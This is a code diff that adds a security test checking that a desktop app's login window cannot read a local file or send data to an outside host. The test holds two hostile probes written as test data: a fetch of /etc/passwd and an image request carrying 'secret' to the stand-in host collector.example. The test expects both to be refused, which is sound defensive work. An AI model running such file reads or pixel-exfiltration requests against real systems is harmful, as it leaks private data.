@@ -111,3 +111,29 @@ test('a payment page in a web window asking for the microphone is denied', async
   )
   expect(microphone).toBe('denied')
 })
+
+test('an own window reads no local file and sends nothing to a host of its own through an image', async ({
+  launchApp,
+}) => {
+  const app = await launchApp()
+  const login = await app.window('login')
+  // The page is the bundle's, served through the core's handler of the bundle scheme.
+  expect(await login.evaluate(() => location.protocol)).not.toBe('file:')
+  const read = await login.evaluate(() =>
+    fetch('file:///etc/passwd').then(
+      (answer) => answer.text().then((text) => `read ${text.length} characters`),
+      (error: Error) => error.name,
+    ),
+  )
+  expect(read).toBe('TypeError')
+  const image = await login.evaluate(
+    () =>
+      new Promise<string>((resolve) => {
+        const probe = new Image()
+        probe.onload = () => resolve('loaded')
+        probe.onerror = () => resolve('refused')
+        probe.src = 'https://collector.example/pixel.png?read=secret'
+      }),
+  )
+  expect(image).toBe('refused')
+})
